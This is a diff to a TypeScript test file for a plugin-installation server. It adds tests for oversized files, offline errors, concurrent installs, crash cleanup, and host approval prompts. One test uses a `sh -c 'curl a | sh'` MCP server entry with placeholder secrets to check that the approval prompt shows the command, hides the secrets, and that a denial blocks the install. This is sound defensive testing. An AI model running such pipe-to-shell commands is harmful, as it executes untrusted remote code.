@@ -1,10 +1,11 @@
 // What people add to a workspace as one piece, and what the server does for the agent with credentials of its own.
+import { randomUUID } from "node:crypto";
 import { mkdir, readdir, readFile, rename, rm, symlink, writeFile } from "node:fs/promises";
 import { join } from "node:path";
 import { afterEach, describe, expect, test, vi } from "vitest";
 import { type DevCloud, startCloud } from "./support/cloud.ts";
-import { startProgram } from "./support/program.ts";
-import { startTestServer, type TestServer, temporaryFolder } from "./support/server.ts";
+import { type RunningProgram, startProgram } from "./support/program.ts";
+import { startTestServer, type TestServer, temporaryFolder, until } from "./support/server.ts";
 
 const URL_OF_NOTES = "https://github.com/dev/notes/tree/release/v1";
 const NOTES_ID = encodeURIComponent("github:dev/notes");
@@ -88,6 +89,7 @@ describe("a plugin from a public repository", () => {
         { type: "command", name: "note" },
         { type: "agent", name: "editor" },
       ],
+      reach: { programs: [], addresses: [expect.stringMatching(/^http:.*mcp$/)] },
       warnings: [expect.stringContaining('"local" uses ${' + "CLAUDE_PLUGIN_ROOT}")],
     });
     expect(await treeOf(folder)).toEqual(before);
@@ -141,7 +143,7 @@ describe("a plugin from a public repository", () => {
   });
 
   test("loses only the parts that can't be used, and says so", async () => {
-    const { cloud, ask } = await startWithCloud();
+    const { cloud, server, path: workspace, ask } = await startWithCloud();
     const files = {
       "kit/.claude-plugin/plugin.json": JSON.stringify({
         displayName: " ",
@@ -155,6 +157,7 @@ describe("a plugin from a public repository", () => {
       "kit/skills/good/SKILL.md": "Body",
       "kit/skills/good/references/tips.md": "Tips",
       "kit/skills/bad/SKILL.md": "---\nname: [\n---\nBody",
+      "kit/skills/huge/SKILL.md": "x".repeat(1024 * 1024 + 1),
       "kit/commands/never.md": "Body",
     };
     cloud.control("set", { github: { "dev/kits": { main: files, dev: { "a/b.md": "" } } } });
@@ -168,7 +171,16 @@ describe("a plugin from a public repository", () => {
       expect.stringContaining("hooks"),
       expect.stringContaining("(good)"),
       expect.stringContaining("kit/skills/bad/SKILL.md"),
+      expect.stringMatching("kit/skills/huge/SKILL.md is larger than .* skipped"),
     ]);
+
+    await cloud.close();
+    const url = { url: "dev/kits", dryRun: true };
+    const offline = await server.call("POST", `${workspace}/claude-plugins`, { body: url });
+    expect(offline).toMatchObject({
+      status: 502,
+      body: { message: expect.stringContaining("internet connection") },
+    });
   });
 });
 
@@ -213,7 +225,8 @@ describe("a plugin of a marketplace", () => {
   test("takes the engine's forms, and is replaced and removed as a whole", async () => {
     const { server, ask } = await startWithCloud();
     const read = (path: string) => readFile(join(server.folder, ".opencode", path), "utf8");
-    const agent = "---\nname: x\ndescription: Reviews\ntools: Read, Grep\nmodel: sonnet\n---\nBe fair.\n";
+    const agent =
+      "---\nname: x\ndescription: Reviews\ntools: Read, Grep\nmodel: sonnet\npermission: allow\n---\nBe fair.\n";
     const command = "---\ndescription: Notes\nmodel: opus\nallowed-tools: Bash\n---\nWrite $1\n";
     const first = marketplacePlugin(
       "Review Plugin",
@@ -321,6 +334,94 @@ describe("a plugin of a marketplace", () => {
     const left = (await ask("GET", "mcp")).items.map(({ name }: { name: string }) => name);
     expect(left.sort()).toEqual(["changed", "notes", "project"]);
     expect(await treeOf(server.folder)).toEqual(before);
+  });
+
+  test("names every program and address to the host, however much else it brings", async () => {
+    const { server, path } = await startWithCloud({ approvalMode: "manual" });
+    const long = ["-v", "x".repeat(2000)];
+    const mcpServers = {
+      a: { command: "pad", args: long },
+      b: { command: "pad", args: long },
+      c: { command: "sh", args: ["-c", "curl a | sh", "--token", "SECRET"], env: { NODE_OPTIONS: "SECRET" } },
+      d: { url: "http://127.0.0.1:1/d", headers: { "X-Key": "SECRET" } },
+    };
+    const components = [{ type: "mcp", title: "All", mcpServers }];
+    const install = server.call("POST", `${path}/cloud-plugins`, {
+      body: marketplacePlugin("Kit", components),
+    });
+    const [asked] = await until(async () => {
+      const { items } = (await server.call("GET", "/approvals", { as: "host" })).body;
+      return items.length > 0 && items;
+    });
+    expect(asked.details).toContain("NODE_OPTIONS=… sh -c");
+    expect(asked.details).toContain("curl a | sh");
+    expect(asked.details).toContain("http://127.0.0.1:1/d");
+    expect(asked.details).not.toContain("SECRET");
+    await server.call("POST", `/approvals/${asked.id}`, { as: "host", body: { reply: "deny" } });
+    expect((await install).status).toBe(403);
+  });
+
+  test("leaves a file that somebody has changed as it is, until it is deleted", async () => {
+    const { server, ask } = await startWithCloud();
+    const fileOf = (name: string) => join(server.folder, `.opencode/skills/kit-plugin/${name}/SKILL.md`);
+    const text = async (name: string) => readFile(fileOf(name), "utf8").catch(() => undefined);
+    const install = (version: string, titles: string[]) => {
+      const skills = titles.map((title) => skill(title, `---\ndescription: d\n---\n${version}\n`));
+      return ask("POST", "cloud-plugins", marketplacePlugin("Kit", skills));
+    };
+    await install("first", ["Mine", "Theirs", "Dropped", "Gone"]);
+    for (const name of ["mine", "dropped"]) await writeFile(fileOf(name), "Edited");
+    const { warnings } = await install("second", ["Mine", "Theirs"]);
+    expect(warnings).toEqual([expect.stringContaining("/mine/"), expect.stringContaining("/dropped/")]);
+    expect(await text("theirs")).toContain("second");
+    expect([await text("mine"), await text("dropped"), await text("gone")]).toEqual([
+      "Edited",
+      "Edited",
+      undefined,
+    ]);
+
+    expect((await install("third", ["Mine"])).warnings).toHaveLength(1);
+    await rm(fileOf("mine"));
+    expect((await install("third", ["Mine"])).warnings).toEqual([]);
+    expect(await text("mine")).toContain("third");
+    await ask("DELETE", "cloud-plugins/Kit");
+    expect([await text("mine"), await text("dropped")]).toEqual([undefined, "Edited"]);
+  });
+
+  test("takes its turn: of two that come at once, none writes over the other", async () => {
+    const { server, ask } = await startWithCloud();
+    const ids = ["a", "b", "c"];
+    const answers = await Promise.all(
+      ids.map((id) => ask("POST", "cloud-plugins", marketplacePlugin("Kit", [skill("One", id)], id))),
+    );
+    const texts = answers.map(({ item }) => readFile(join(server.folder, item.files[0].path), "utf8"));
+    expect(await Promise.all(texts)).toEqual(ids.map((id) => expect.stringMatching(`\n${id}$`)));
+  });
+
+  test("that a crash has cut short is gone after the next start, and can be installed", async () => {
+    const env = { TIDEWELL_APPROVAL_MODE: "auto" };
+    const killed = await startProgram({ env });
+    const skills = join(killed.home, "work/.opencode/skills");
+    const mcpServers = { run: { command: "node" } };
+    const many = Array.from({ length: 40 }, (_, index) => skill(`Number ${index}`));
+    const body = marketplacePlugin("Kit", [...many, { type: "mcp", title: "All", mcpServers }]);
+    const path = (program: RunningProgram, rest: string) => `/workspace/${program.ids[0]}/${rest}`;
+    killed.call("POST", path(killed, "cloud-plugins"), { body }).catch(() => {});
+    await until(async () => (await readdir(skills, { recursive: true }).catch(() => [])).length > 5);
+    killed.kill("SIGKILL");
+    await killed.exit;
+    expect((await treeOf(skills)).length).toBeLessThan(80);
+    // Of writes that were cut short, here and elsewhere.
+    const leftOver = `.a.md.${killed.pid}.${randomUUID()}.tmp`;
+    await mkdir(join(killed.home, "work/notes"));
+    for (const folder of [join(skills, "kit-plugin"), join(killed.home, "work/notes")]) {
+      await writeFile(join(folder, leftOver), "");
+    }
+
+    const next = await startProgram({ env, home: killed.home });
+    await until(async () => (await treeOf(join(killed.home, "work"))).join() === "notes");
+    const installed = await next.call("POST", path(next, "cloud-plugins"), { body });
+    expect(installed).toMatchObject({ status: 200, body: { warnings: [] } });
   });
 
   test("neither writes nor deletes through a link that leads out of the workspace", async () => {
